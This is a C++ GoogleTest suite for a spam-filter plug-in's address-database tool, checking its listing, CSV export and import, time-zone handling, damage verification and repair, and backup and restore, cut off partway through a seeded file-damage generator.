// veltrap-db run as a program of its own on databases written byte by byte:
// what it prints, the exit status, and the files it leaves, compared byte for
// byte. After every change the plug-in learns into the new file, which shows
// that it reads the file as usual. On Windows that is veltrap.dll itself; the
// native build calls the same database code directly.
#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <cerrno>
#include <csignal>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <ctime>
#include <random>
#include <sstream>
#include <string>
#include <vector>

#include "names/names.h"
#include "db_model.h"
#include "dbtool_fixture.h"
#include "files.h"
#include "process.h"

#if defined(_WIN32)
#include <windows.h>

#include "folders.h"
#include "plugin_harness.h"
#else
#include <fcntl.h>
#include <glob.h>
#include <unistd.h>

#include <csignal>

#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>

#include "address_db/address_db.h"
#include "learning/learning.h"
#endif

using test::db_header;
using test::db_record;

namespace {

using namespace dbtool_test;

TEST_F(DbTool, ListShowsClassCountersTimesAndAddress) {
    given(db_of(kFour));
    const auto run = veltrap_db({"list"});
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    EXPECT_EQ(text(run.output),
              "class   good  bad  last good            last bad             address\n"
              "bad        0    1  " + local(kJan2007) + "  " + local(kJan2007) + "  alpha@example.com\n"
              "good       3    0  " + local(kJan2007 + 60) + "  " + local(kJan2007 + 30) + "  beta@example.com\n"
              "mixed      2    5  " + local(kJan2007 + 3600) + "  " + local(kJan2007 + 7200) + "  gamma@example.com\n"
              "unused     0    0  " + local(kJan2007 + 5) + "  " + local(kJan2007 + 5) + "  semi+colon@example.com\n"
              "4 of 4 records\n");
    EXPECT_EQ(run.errors, "");
}

// The class options add up: one alone picks its class, --bad with --mixed shows records 0 and 2,
// and none at all shows all four. dump and list --csv must give the same form. The output is
// compared raw against kLineEnd, so the line ends count too.
TEST_F(DbTool, FiltersPickClassesInTheExportForm) {
    given(db_of(kFour));
    struct Case {
        std::vector<std::string> args;
        // Indexes into kFour, in the order of the file, which the export keeps.
        std::vector<int> shown;
    } cases[] = {
        {{"dump"}, {0, 1, 2, 3}},
        {{"list", "--csv", "--bad"}, {0}},
        {{"dump", "--good"}, {1}},
        {{"dump", "--mixed"}, {2}},
        {{"dump", "--unused"}, {3}},
        {{"dump", "--bad", "--mixed"}, {0, 2}},
    };
    for (const auto& c : cases) {
        std::string expected = kHeading + kLineEnd;
        for (int i : c.shown) expected += csv_line(kFour[i]) + kLineEnd;
        const auto run = veltrap_db(c.args);
        EXPECT_EQ(run.exitCode, kOk) << c.args.back();
        EXPECT_EQ(run.output, expected) << c.args.back();
    }
}

TEST_F(DbTool, ADumpImportedIntoAnEmptyDatabaseGivesTheSameBytes) {
    // Backing up and restoring: every counter, time and byte comes back, also
    // in a zone with summer time, where the local times are an hour apart.
    std::vector<Rec> records(kFour.begin(), kFour.begin() + 3);  // not the unused one
    records.push_back({"summer@example.com", 1, 1, 1184000000, 1184003600});  // July 2007
    records.push_back({"-list@example.com", 0, 2, kJan2007, kJan2007});      // exported as '-list@...
    // Apostrophes of their own, which the export marks too, so that these stay three records.
    records.push_back({"=quoted@example.com", 1, 0, kJan2007, kJan2007});
    records.push_back({"'=quoted@example.com", 2, 0, kJan2007, kJan2007});
    records.push_back({"''quoted@example.com", 3, 0, kJan2007, kJan2007});
    // The last second before summer time and the first of it; the last of it and the first hour after.
    records.push_back({"spring@example.com", 1, 1, 1174784399, 1174784400});
    records.push_back({"autumn@example.com", 1, 1, 1193529599, 1193536800});
    const std::string original = db_of(records);
#if defined(_WIN32)
    const char* summerZone = "CET-1CEST";
#else
    const char* summerZone = "CET-1CEST,M3.5.0,M10.5.0/3";
#endif
    for (const char* zone : {"", summerZone}) {
        SCOPED_TRACE(zone);
        test::reset_data_folder();
        test::set_environment("TZ", zone);
        given(original);
        const auto dump = veltrap_db({"dump"});
        ASSERT_EQ(dump.exitCode, kOk);
#if !defined(_WIN32)
        std::string expected = kHeading + kLineEnd;
        for (const Rec& r : records)
            expected += (r.address[0] == '-' || r.address[0] == '=' || r.address[0] == '\'' ? "'" : "") + csv_line(r) +
                        kLineEnd;
        EXPECT_EQ(dump.output, expected) << "the times as the C library's localtime gives them";
#endif
        const std::string backup = test::data_file("backup.csv");
        test::write_file(backup, dump.output);

        std::remove(db_path().c_str());
        ASSERT_EQ(veltrap_db({"create"}).exitCode, kOk);
        const std::string empty = db_header(0);
        const auto run = veltrap_db({"import", backup});
        ASSERT_EQ(run.exitCode, kOk) << run.errors;
        EXPECT_TRUE(contains(dump.output, kLineEnd + "'-list@example.com;0;2;")) << dump.output;
        EXPECT_EQ(text(run.output), backup + ": 10 records, 0 merged into known addresses, 10 new\n" + db_path() +
                                        " now holds 10 records; the old database is kept as " + bak_path() + "\n");
        EXPECT_EQ(bytes_of(db_path()), original);
        EXPECT_EQ(bytes_of(bak_path()), empty);
    }
}

// A database moved to a machine in another time zone: dump --utc and
// import --utc keep every time, where local times would shift them.
TEST_F(DbTool, TimesInUtcMoveADatabaseBetweenTimeZones) {
    const std::vector<Rec> records = {{"summer@example.com", 1, 1, 1184000000, 1184003600},  // July 2007
                                      {"winter@example.com", 0, 2, kJan2007, kJan2007 + 1}};
    const std::string original = db_of(records);
    // The same form as local() in the fixture, but through gmtime, so the expected text does not
    // depend on the zone set for the test.
    const auto utc = [](std::uint32_t t) {
        const std::time_t when = t;
        const std::tm* u = std::gmtime(&when);
        char out[80];
        std::snprintf(out, sizeof out, "%02d.%02d.%04d %02d:%02d:%02d", u->tm_mday, u->tm_mon + 1, u->tm_year + 1900,
                      u->tm_hour, u->tm_min, u->tm_sec);
        return std::string(out);
    };
    // Five hours west of UTC here and nine hours east for the import below. Had either side used
    // local time with the other on UTC, or both used local time, the stored times would come back
    // shifted, in the last case by 14 hours.
    test::set_environment("TZ", "EST+5");
    given(original);
    const auto dump = veltrap_db({"dump", "--utc"});
    ASSERT_EQ(dump.exitCode, kOk) << dump.errors;
    std::string expected = kHeading + kLineEnd;
    for (const Rec& r : records)
        expected += r.address + ";" + std::to_string(r.good) + ";" + std::to_string(r.bad) + ";" + utc(r.lastGood) +
                    ";" + utc(r.lastBad) + kLineEnd;
    EXPECT_EQ(dump.output, expected);
    const auto list = veltrap_db({"list", "--utc", "--bad"});
    // --bad leaves out the summer record, which has both counters at 1 and is therefore mixed.
    // Only the winter record, with 0 and 2, is looked for.
    EXPECT_TRUE(contains(text(list.output), utc(kJan2007) + "  " + utc(kJan2007 + 1) + "  winter@example.com\n"))
        << list.output;

    // The other machine, another zone.
    test::set_environment("TZ", "JST-9");
    const std::string moved = test::data_file("moved.csv");
    test::write_file(moved, dump.output);
    std::remove(db_path().c_str());
    ASSERT_EQ(veltrap_db({"create"}).exitCode, kOk);
    const auto import = veltrap_db({"import", "--utc", moved});
    ASSERT_EQ(import.exitCode, kOk) << import.errors;
    EXPECT_EQ(bytes_of(db_path()), original);
    test::set_environment("TZ", "");
}

#if defined(_WIN32)
// The lines of printed text.
std::vector<std::string> lines_of(const std::string& printed) {
    // Carriage returns are taken out before the split. A line counts once its newline is seen: an
    // empty line gives an empty string, and text after the last newline is left out.
    std::vector<std::string> lines;
    std::string line;
    for (const char c : text(printed)) {
        if (c != '\n') {
            line += c;
            continue;
        }
        lines.push_back(line);
        line.clear();
    }
    return lines;
}

TEST_F(DbTool, TimesOnTheDaysSummerTimeBeginsAndEndsAreShownAsTheRuntimeShowsThem) {
    // The second before and after each change of this runtime's summer time,
    // and hours later on the same day, as a process that starts in the zone
    // shows them.
    test::set_environment("TZ", "CET-1CEST");
    const std::string probe = test::exe_folder() + "local_times.exe";
    // Asks the runtime itself when its summer time changes within 365 days of kJan2007, one time
    // per line, because its dates are not those of the POSIX rule used elsewhere in these tests.
    const auto changes = test::run_program(
        probe, {"changes", std::to_string(kJan2007), std::to_string(kJan2007 + 365 * kDay)}, test::exe_folder());
    ASSERT_EQ(changes.exitCode, 0);
    std::vector<Rec> records;
    std::vector<std::string> times;
    for (const std::string& line : lines_of(changes.output)) {
        const std::uint32_t change = static_cast<std::uint32_t>(std::stoul(line));
        // The first record holds the two sides of the change, one second apart. The second, three
        // and six hours later, catches a conversion that decides by the date alone and treats the
        // whole day alike.
        records.push_back({"at" + line + "@example.com", 1, 1, change - 1, change});
        records.push_back({"after" + line + "@example.com", 1, 1, change + 3 * 3600, change + 6 * 3600});
    }
    // Two changes with two records each. Another number means the probe saw other changes than
    // expected, and the pairs built below would not stand for what the test is about.
    ASSERT_EQ(records.size(), 4u) << "summer time begins and ends once a year";
    // Last good and last bad are laid out in turn, so that the times of record i come back in
    // shown[2 * i] and shown[2 * i + 1].
    for (const Rec& r : records)
        for (const std::uint32_t t : {r.lastGood, r.lastBad}) times.push_back(std::to_string(t));
    // The probe is a new process that starts with TZ already set, as the tool does, so both work
    // out the zone from the same beginning.
    const auto local = test::run_program(probe, times, test::exe_folder());
    ASSERT_EQ(local.exitCode, 0);
    const std::vector<std::string> shown = lines_of(local.output);
    ASSERT_EQ(shown.size(), times.size());
    std::string expected = kHeading + kLineEnd;
    for (std::size_t i = 0; i < records.size(); ++i)
        expected += records[i].address + ";1;1;" + shown[2 * i] + ";" + shown[2 * i + 1] + kLineEnd;
    given(db_of(records));
    const auto dump = veltrap_db({"dump"});
    EXPECT_EQ(dump.exitCode, kOk);
    EXPECT_EQ(dump.output, expected);
}
#endif

// After create the plug-in learns into the new file, which proves it usable and not just equal to
// a known header. The second half then tries create on names already taken.
TEST_F(DbTool, CreateWritesTheEmptyDatabaseThePluginWouldAndNothingElse) {
    const auto run = veltrap_db({"create"});
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    EXPECT_EQ(text(run.output), db_path() + ": an empty database, as the plug-in creates it\n");
    EXPECT_EQ(bytes_of(db_path()), db_header(0));
    EXPECT_FALSE(test::path_exists(new_path()));
    expect_plugin_reads({});

    // Something already there is never replaced, a database or any other file.
    for (const std::string& there : {db_of(kFour), std::string("not a database")}) {
        given(there);
        const auto again = veltrap_db({"create"});
        // The status for a name already taken. The fixture's Exit list has no name for it, so the
        // number stands here.
        EXPECT_EQ(again.exitCode, 7);
        EXPECT_TRUE(contains(again.errors, "there is already a file at " + db_path() + "; nothing changed"))
            << again.errors;
        EXPECT_EQ(bytes_of(db_path()), there);
    }
}

// The ages are set from the present time, far enough from the borders between age groups that the
// moments until the tool reads its clock do not matter: an hour, 3, 20, 500 and 1000 days.
TEST_F(DbTool, StatsCountClassesAndAgesByLastSighting) {
    const std::uint32_t t = now();
    const std::vector<Rec> records = {
        {"today@example.com", 0, 1, t - 3600, t - 3600},
        {"week@example.com", 2, 0, t - 3 * kDay, t - 40 * kDay},  // the later time counts
        {"month@example.com", 1, 1, t - 50 * kDay, t - 20 * kDay},
        {"year@example.com", 0, 4, t - 500 * kDay, t - 500 * kDay},
        {"old@example.com", 0, 0, t - 1000 * kDay, t - 1000 * kDay},
    };
    // By counters, week is good only, today and year are bad only, month is mixed and old is
    // unused. By age, month counts as 20 days, its later time, and lands in 1 to 4 weeks although
    // its last good is 50 days back.
    const std::string bytes = given(db_of(records));
    const auto run = veltrap_db({"stats"});
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    EXPECT_EQ(text(run.output), "Database     " + db_path() + "\n"
                                "File size    " + std::to_string(bytes.size()) + " bytes\n"
                                "Records      5\n"
                                "  good only            1\n"
                                "  bad only             2\n"
                                "  mixed                1\n"
                                "  unused               1\n"
                                "Last seen (the later of last good and last bad)\n"
                                "  under a day          1  ########################################\n"
                                "  1 to 7 days          1  ########################################\n"
                                "  1 to 4 weeks         1  ########################################\n"
                                "  1 to 3 months        0\n"
                                "  3 to 12 months       0\n"
                                "  1 to 2 years         1  ########################################\n"
                                "  over 2 years         1  ########################################\n"
                                "Damage       none\n");

    // Damage does not stop the statistics: the exit status stays kOk, the number shown is that of
    // the records found, not the header's 3, and the reason takes the place of "none".
    given(db_header(3) + db_record("a@example.com", 1, 0, t, t));
    const auto damaged = veltrap_db({"stats"});
    EXPECT_EQ(damaged.exitCode, kOk);
    EXPECT_TRUE(contains(text(damaged.output), "Records      1\n"));
    EXPECT_TRUE(contains(text(damaged.output), "Damage\n  recordCount says 3, but the file holds 1 whole record\n"))
        << damaged.output;
}

// Two records for the damage cases.
const std::string kTwo = db_record("alpha@example.com", 1, 2, 100, 200) + db_record("beta@example.com", 3, 4, 300, 400);
const std::size_t kTwoEnd = 41 + kTwo.size();  // 110

// One table serves two tests. verify must print the report lines in exactly this order, and a
// repair that refuses gives the first of them as its reason, so a case with an empty repaired
// needs the deciding line in front.
struct DamageCase {
    const char* name;
    std::string bytes;
    std::vector<std::string> report;  // the lines verify prints after "<path>: damaged"
    std::string repaired;             // what repair leaves; empty: repair refuses
};

// kTwo with the byte at offset (in the file) set to value.
std::string two_with(std::size_t offset, char value, std::uint32_t recordCount = 2) {
    std::string bytes = db_header(recordCount) + kTwo;
    // A byte is replaced, not inserted, so the file keeps its 110 bytes and every later offset
    // stays as it was.
    bytes[offset] = value;
    return bytes;
}

// A record is a length byte, the address, a NUL and four 4-byte numbers, 18 bytes more than its
// address. alpha has 17 letters and so takes 35 bytes from offset 41 to 76; beta takes 34, from 76
// to 110. These are the offsets the reports name.
std::vector<DamageCase> damage_cases() {
    const std::string header = db_header(2);
    const std::string alpha = db_record("alpha@example.com", 1, 2, 100, 200);
    const std::string beta = db_record("beta@example.com", 3, 4, 300, 400);
    const std::string gamma = db_record("gamma@example.com", 5, 6, 500, 600);
    const std::string two = db_header(2) + kTwo;
    const std::string betaOnly = db_header(1) + beta;
    // two with n bytes of its signature wrong, spread over it
    const auto wrong_signature = [&](std::size_t n) {
        std::string bytes = two;
        // Touches offsets 2, 9, 16, 23 and 30 for n of 5, all before the version byte at 34. Four
        // wrong bytes still pass for a damaged signature; the fifth makes the file something else,
        // which repair leaves alone.
        for (std::size_t i = 0; i < n; ++i) bytes[2 + 7 * i] = 'X';
        return bytes;
    };
    // Two to trace: in "a record spliced short" ten bytes of alpha run into beta, so those ten are
    // dropped and beta is found right behind them. In the zeroed run, beta keeps its length byte
    // and "bet", so the first NUL is at 76 + 4 = 80, inside the address, and the whole record
    // goes.
    return {
        {"cut short while appending", db_header(3) + kTwo + gamma.substr(0, 20),
         {"recordCount says 3, but the file holds 2 whole records",
          "a record cut short at the end: 20 bytes from offset 110 (repair drops it)"},
         two},
        {"count above", db_header(3) + kTwo, {"recordCount says 3, but the file holds 2 whole records"}, two},
        {"count below", db_header(1) + kTwo + gamma,
         {"recordCount says 1, but the file holds 3 whole records; the plug-in does not see the last 2"},
         db_header(3) + kTwo + gamma},
        {"zero bytes behind", header + kTwo + std::string(40, '\0'),
         {"40 bytes after the last record, from offset 110 (repair drops them)"},
         two},
        {"no NUL after an address", two_with(41 + 1 + 17, 'x'),
         {"at offset 41: the record of alpha@example.com has no NUL after its address (repair mends it)"},
         two},
        // The address's own NUL tells where the record ends, whatever its length byte says.
        {"length byte too large", two_with(41, static_cast<char>(200)),
         {"at offset 41: the length byte says 200, but the address alpha@example.com before its NUL is 17 bytes "
          "long (repair mends it)"},
         two},
        {"length byte too small", two_with(41, 5),
         {"at offset 41: the length byte says 5, but the address alpha@example.com before its NUL is 17 bytes "
          "long (repair mends it)"},
         two},
        {"last length byte zero", two_with(76, 0),
         {"at offset 76: the length byte says 0, but the address beta@example.com before its NUL is 16 bytes "
          "long (repair mends it)"},
         two},
        {"NUL inside an address", two_with(45, '\0'),
         {"recordCount says 2, but the file holds 1 whole record",
          "at offset 41: a record whose address holds a NUL at offset 45, which no learning writes (repair drops it)"},
         betaOnly},
        {"control byte inside an address", two_with(45, '\x01'),
         {"recordCount says 2, but the file holds 1 whole record",
          "at offset 41: a record whose address holds the byte \\x01 at offset 45, which no learning writes (repair "
          "drops it)"},
         betaOnly},
        {"empty address", db_header(3) + alpha + db_record("", 0, 9, 1, 2) + beta,
         {"recordCount says 3, but the file holds 2 whole records",
          "at offset 76: a record with an empty address (repair drops it)"},
         two},
        {"junk between records", header + alpha + "\xff\xfe\x01\x02\x03" + beta,
         {"at offset 76: 5 bytes that hold no record (repair drops them)"},
         two},
        {"a record spliced short", db_header(3) + alpha.substr(0, 10) + beta + gamma,
         {"recordCount says 3, but the file holds 2 whole records",
          "at offset 41: 10 bytes that hold no record (repair drops them)"},
         db_header(2) + beta + gamma},
        {"zeroed run inside a record", db_header(3) + alpha + beta.substr(0, 4) + std::string(6, '\0') + beta.substr(10) + gamma,
         {"recordCount says 3, but the file holds 2 whole records",
          "at offset 76: a record whose address holds a NUL at offset 80, which no learning writes (repair drops "
          "it)"},
         db_header(2) + alpha + gamma},
        {"firstRecord 40", db_header(2, 40) + kTwo,
         {"firstRecord says 40, but the records begin at offset 41 (repair mends it)"},
         two},
        {"firstRecord inside the records", db_header(2, 76) + kTwo,
         {"firstRecord says 76, but the records begin at offset 41 (repair mends it)"},
         two},
        {"one signature byte", wrong_signature(1), {"the signature has 1 damaged byte (repair writes it anew)"}, two},
        {"four signature bytes", wrong_signature(4), {"the signature has 4 damaged bytes (repair writes it anew)"}, two},
        {"five signature bytes", wrong_signature(5), {"bad signature: not a veltrap database"}, ""},
        {"another signature", "Veltrapaddresswarden Spamihilator" + db_header(2).substr(33) + kTwo,
         {"bad signature: not a veltrap database"}, ""},
        {"version 2", db_header(2, 41, 2) + kTwo, {"version 2, but only version 1 is known"}, ""},
        {"too short", db_header(0).substr(0, 40),
         {"the file is 40 bytes long, too short for the 41-byte header: not a veltrap database"}, ""},
    };
}

// Compares the complete output, so an additional complaint fails a case just as an absent one
// does. Each case writes over the file of the one before; the byte check afterwards shows that the
// reading left it alone.
TEST_F(DbTool, VerifyReportsEachKindOfDamageWithItsExitStatus) {
    given(db_header(2) + kTwo);
    const auto ok = veltrap_db({"verify"});
    EXPECT_EQ(ok.exitCode, kOk);
    EXPECT_EQ(text(ok.output), db_path() + ": sound, 2 records in 110 bytes\n");

    for (const auto& c : damage_cases()) {
        given(c.bytes);
        const auto run = veltrap_db({"verify"});
        std::string expected = db_path() + ": damaged\n";
        for (const auto& line : c.report) expected += "  " + line + "\n";
        EXPECT_EQ(run.exitCode, kDamaged) << c.name;
        EXPECT_EQ(text(run.output), expected) << c.name;
        EXPECT_EQ(bytes_of(db_path()), c.bytes) << c.name << ": verify never writes";
    }
}

// Every case runs twice, first as a dry run, which has to give the same exit status as the real
// one and leave no file behind. So a backup found afterwards can only come from the real run.
TEST_F(DbTool, RepairKeepsEveryReadableRecordAndTheOldFile) {
    for (const auto& c : damage_cases()) {
        SCOPED_TRACE(c.name);
        test::reset_data_folder();
        given(c.bytes);
        const auto dry = veltrap_db({"repair", "--dry-run"});
        EXPECT_EQ(dry.exitCode, c.repaired.empty() ? kDamaged : kOk);
        expect_unchanged(c.bytes);

        const auto run = veltrap_db({"repair"});
        if (c.repaired.empty()) {
            EXPECT_EQ(run.exitCode, kDamaged);
            // The reason is the first report line. Nothing may be left beside the file after a
            // refusal, not even a backup.
            EXPECT_TRUE(contains(run.errors, "cannot repair " + db_path() + ": " + c.report.front())) << run.errors;
            expect_unchanged(c.bytes);
            continue;
        }
        EXPECT_EQ(run.exitCode, kOk) << run.errors;
        EXPECT_EQ(bytes_of(db_path()), c.repaired);
        EXPECT_EQ(bytes_of(bak_path()), c.bytes);
        // The result is also given back to verify, so the tool must agree with itself that no
        // damage is left, apart from the byte comparison above.
        EXPECT_EQ(veltrap_db({"verify"}).exitCode, kOk);
    }
}

// A header damaged past what repair mends alone hides intact records:
// repair --force writes a valid database of them, keeping the original.
TEST_F(DbTool, RepairForceRecoversTheRecordsBehindADamagedHeader) {
    const std::string two = db_header(2) + kTwo;
    std::string signature = two;
    for (std::size_t i = 3; i < 8; ++i) signature[i] = '#';
    struct Case {
        const char* name;
        std::string bytes;
    } const cases[] = {
        {"five signature bytes", signature},
        {"version 0", db_header(2, 41, 0) + kTwo},
        {"version 2 and recordCount 0", db_header(0, 41, 2) + kTwo},
        {"recordCount 0xFFFFFFFF", db_header(0xFFFFFFFFu) + kTwo},
        {"firstRecord past the end", db_header(2, 0xFFFF) + kTwo},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        test::reset_data_folder();
        given(c.bytes);
        const auto refused = veltrap_db({"repair"});
        if (refused.exitCode != kOk) {
            EXPECT_EQ(refused.exitCode, kDamaged);
            EXPECT_TRUE(contains(refused.errors, "repair --force writes a valid database of the 2 records found"))
                << refused.errors;
            expect_unchanged(c.bytes);
        }
        const auto run = veltrap_db({"repair", "--force"});
        EXPECT_EQ(run.exitCode, kOk) << run.errors;
        EXPECT_EQ(bytes_of(db_path()), two);
        EXPECT_EQ(bytes_of(bak_path()), c.bytes);
    }

    // A file with neither the signature nor a record in it is no database:
    // forced or not, it is left as it is.
    test::reset_data_folder();
    const std::string csv = test::data_file("copy.csv");
    const std::string csvBytes = kHeading + "\r\n" + csv_line(kFour[0]) + "\r\n" + csv_line(kFour[1]) + "\r\n";
    test::write_file(csv, csvBytes);
    for (const char* force : {"--dry-run", "--force"}) {
        SCOPED_TRACE(force);
        const auto refused = run_tool({"--db", csv, "repair", force});
        EXPECT_EQ(refused.exitCode, kDamaged);
        EXPECT_TRUE(contains(refused.errors, "cannot repair " + csv + ": bad signature: not a veltrap database, and no "
                                             "record is found in it: not an address database; nothing was changed"))
            << refused.errors;
        EXPECT_EQ(bytes_of(csv), csvBytes);
        EXPECT_EQ(test::folder_entries(test::data_file("")), (std::vector<std::string>{"copy.csv", "copy.csv.lock"}));
    }
}

// backup copies the database byte for byte, under a name with the date;
// restore --dry-run gives the account of what a learn since changed, and
// restore gives the backup back byte for byte, keeping what it replaced as
// the .bak, from which a restore goes back again.
TEST_F(DbTool, BackupThenRestoreGivesTheDatabaseBackByteForByte) {
    const std::string original = given(db_of(kFour));
    char today[16];
    const std::time_t t = std::time(nullptr);
    std::strftime(today, sizeof today, "%Y-%m-%d", std::localtime(&t));
    const std::string backup = test::data_file(std::string("veltrap-backup-") + today + ".dat");
    const auto made = veltrap_db({"backup"});
    ASSERT_EQ(made.exitCode, kOk) << made.errors;
    EXPECT_EQ(text(made.output), backup + ": a backup of " + db_path() + ", 4 records in " +
                                     std::to_string(original.size()) + " bytes\n");
    EXPECT_EQ(bytes_of(backup), original);
    expect_unchanged(original);
    const std::string second = test::data_file(std::string("veltrap-backup-") + today + "-2.dat");
    EXPECT_TRUE(contains(veltrap_db({"backup"}).output, second + ": a backup of "));
    EXPECT_EQ(bytes_of(second), original);
    const auto taken = veltrap_db({"backup", backup});
    EXPECT_EQ(taken.exitCode, 7) << "a backup is never written over";
    EXPECT_EQ(bytes_of(backup), original);

    // The plug-in counts beta once more and learns a new address.
    plugin_learns(kFour[1].address, 1, db_of({kFour[0], kFour[1]}).size() - 4);
    plugin_learns("fresh@example.org", 0, original.size() + 1 + 17 + 9);
    const std::string learned = bytes_of(db_path());
    const auto dry = veltrap_db({"restore", "--dry-run", backup});
    EXPECT_EQ(dry.exitCode, kOk) << dry.errors;
    EXPECT_EQ(text(dry.output), backup + ": an address database, 4 records\nwould add 0 records, remove 1 and change 1; "
                                         "3 stay as they are\ndry run: " + db_path() + " is unchanged\n");
    expect_unchanged(learned);

    const auto restored = veltrap_db({"restore", backup});
    EXPECT_EQ(restored.exitCode, kOk) << restored.errors;
    EXPECT_EQ(text(restored.output), backup + ": an address database, 4 records\nadding 0 records, removing 1 and "
                                              "changing 1; 3 stay as they are\n" + db_path() +
                                              " now holds 4 records; the old database is kept as " + bak_path() + "\n");
    expect_rewritten(learned, kFour);
    EXPECT_EQ(bytes_of(db_path()), original);

    // And back to the learn, from the .bak.
    const auto undone = veltrap_db({"restore", bak_path()});
    EXPECT_EQ(undone.exitCode, kOk) << undone.errors;
    EXPECT_TRUE(contains(text(undone.output), "adding 1 record, removing 0 and changing 1; 3 stay as they are\n"))
        << undone.output;
    EXPECT_EQ(bytes_of(db_path()), learned);
    EXPECT_EQ(bytes_of(bak_path()), original);
    EXPECT_TRUE(contains(veltrap_db({"restore", bak_path()}).output, "adding 0 records, removing 1 and changing 1"));
    EXPECT_EQ(veltrap_db({"restore", db_path()}).exitCode, kBadArgument) << "the database is no source of its own";

    // A damaged database is replaced too; a damaged source is refused.
    const std::string damaged = given(learned + "junk");
    const auto mended = veltrap_db({"restore", backup});
    EXPECT_EQ(mended.exitCode, kOk) << mended.errors;
    expect_rewritten(damaged, kFour);
    EXPECT_EQ(veltrap_db({"restore", bak_path()}).exitCode, kDamaged);
    EXPECT_EQ(bytes_of(db_path()), original);
}

// The database's own export holds the counters the database holds: an
// import of it would double them, so it is refused unless forced, and a
// restore of the export goes back to it.
TEST_F(DbTool, AnImportOfTheDatabasesOwnExportIsRefusedUnlessForced) {
    const std::vector<Rec> records(kFour.begin(), kFour.begin() + 3);  // not the one with ";", which learning never writes
    const std::string original = given(db_of(records));
    const std::string exported = test::data_file("export.csv");
    ASSERT_EQ(veltrap_db({"dump", exported}).exitCode, kOk);
    for (const bool dryRun : {true, false}) {
        SCOPED_TRACE(dryRun);
        const auto refused = veltrap_db(dryRun ? std::vector<std::string>{"import", "--dry-run", exported}
                                               : std::vector<std::string>{"import", exported});
        EXPECT_EQ(refused.exitCode, 9);
        EXPECT_TRUE(contains(refused.errors, exported + ": 3 of its 3 records hold the very counters and times the "
                                                        "database holds for them"))
            << refused.errors;
        EXPECT_TRUE(contains(refused.errors, "importing it would double their counters. To go back to what the file "
                                             "holds, restore it"));
        expect_unchanged(original);
    }
    const auto forced = veltrap_db({"import", "--force", exported});
    EXPECT_EQ(forced.exitCode, kOk) << forced.errors;
    std::vector<Rec> doubled = records;
    for (Rec& r : doubled) r.good *= 2, r.bad *= 2;
    expect_rewritten(original, doubled);

    const auto restored = veltrap_db({"restore", exported});
    EXPECT_EQ(restored.exitCode, kOk) << restored.errors;
    EXPECT_TRUE(contains(text(restored.output), exported + ": an export file, 3 records\nadding 0 records, removing 0 "
                                                           "and changing 3; 0 stay as they are\n"))
        << restored.output;
    EXPECT_EQ(bytes_of(db_path()), original);
}

// A seeded generator of realistic databases and of damage to them: flipped
// bytes, zeroed runs, files cut short, stretches cut out, junk put in. Each
// byte of a damaged copy remembers where it came from, so that the test
// knows exactly which records are intact.
class DamageGenerator {
public:
    // Takes a seed, so that a failing copy can be made again by running the same sequence.
    explicit DamageGenerator(unsigned seed) : rng_(seed) {}

    // Addresses are made of characters that learning stores, so an undamaged database passes
    // verify and whatever repair reports later comes from the damage.
    std::vector<Rec> records(std::size_t n) {
        static const char* const kTlds[] = {"com", "org", "net", "de", "co.uk", "example"};
        const std::string local = "abcdefghijklmnopqrstuvwxyz0123456789._-+";
        std::vector<Rec> out;
        for (std::size_t i = 0; i < n; ++i) {
            std::string a;
            // The 40 characters are 26 letters, 10 digits and 4 signs. The first one is drawn from
            // indexes 0 to 25, letters, and the later ones from 0 to 39. No address therefore
            // starts with a sign or a digit.
            for (int k = pick(1, 24); k > 0; --k) a += local[pick(0, 25 + 14 * (a.empty() ? 0 : 1))];
            a += "@";
            for (int k = pick(2, 14); k > 0; --k) a += local[pick(0, 25)];
            a += std::string(".") + kTlds[pick(0, 5)];
            const std::uint32_t t = 1600000000u + static_cast<std::uint32_t>(pick(0, 100000000));
            out.push_back({a, static_cast<std::uint32_t>(pick(0, 30)), static_cast<std::uint32_t>(pick(0, 30)), t,
                           t + static_cast<std::uint32_t>(pick(0, 1000000))});
        }
        return out;
    }

    // bytes and origin have the same length at all times; each kind of damage has to change both
    // in the same way, or the test would judge the wrong records as intact.
    struct Copy {
        std::string bytes;
        std::vector<long> origin;  // each byte's offset in the original; -1 for one the damage wrote
        // Gathers what was done, for the failure message. Offsets are those at the moment of each
        // step, so after a splice or junk the next one counts in the already shifted copy.
        std::string what;
    };

    Copy damage(const std::string& original) {
        Copy c{original, {}, ""};
        for (std::size_t i = 0; i < original.size(); ++i) c.origin.push_back(static_cast<long>(i));
        // One to three damages, each on the result of the one before. The loop ends early when a
        // cut or splice leaves at most one byte.
        for (int n = pick(1, 3); n > 0 && c.bytes.size() > 1; --n) {
            const std::size_t size = c.bytes.size();
            const std::size_t at = static_cast<std::size_t>(pick(0, static_cast<int>(size) - 1));
            switch (pick(0, 4)) {
                case 0:
                    // The mask is at least 1, so the byte really changes. With 0 it would keep its
                    // value and yet be marked as damaged.
                    c.bytes[at] = static_cast<char>(c.bytes[at] ^ pick(1, 255));
                    c.origin[at] = -1;
                    c.what += " flip@" + std::to_string(at);
                    break;
                case 1: {
                    const std::size_t end = std::min(size, at + static_cast<std::size_t>(pick(1, 64)));
                    // A byte that was zero before keeps its origin, as nothing changed there. A
                    // run of zeros over the high bytes of small counters can thus leave a record
                    // intact, and repair is then held to keep it.
                    for (std::size_t i = at; i < end; ++i)
                        if (c.bytes[i] != '\0') c.bytes[i] = '\0', c.origin[i] = -1;
                    c.what += " zero@" + std::to_string(at) + "-" + std::to_string(end);
                    break;
                }
                case 2:
                    // at may be 0, which leaves an empty file.
                    c.bytes.resize(at);
                    c.origin.resize(at);
                    c.what += " cut@" + std::to_string(at);
                    break;
                case 3: {
                    const std::size_t end = std::min(size, at + static_cast<std::size_t>(pick(1, 200)));
                    c.bytes.erase(at, end - at);
                    // The gap shows as a jump in the origins: with bytes 10 to 19 gone, 9 is
                    // followed by 20. That is how holds_intact sees a splice although no byte left
                    // is marked -1.
                    c.origin.erase(c.origin.begin() + static_cast<long>(at), c.origin.begin() + static_cast<long>(end));
                    c.what += " splice@" + std::to_string(at) + "-" + std::to_string(end);
                    break;
                }
                default: {
                    std::string junk;
                    for (int k = pick(1, 40); k > 0; --k) junk += static_cast<char>(pick(0, 255));
                    c.bytes.insert(at, junk);
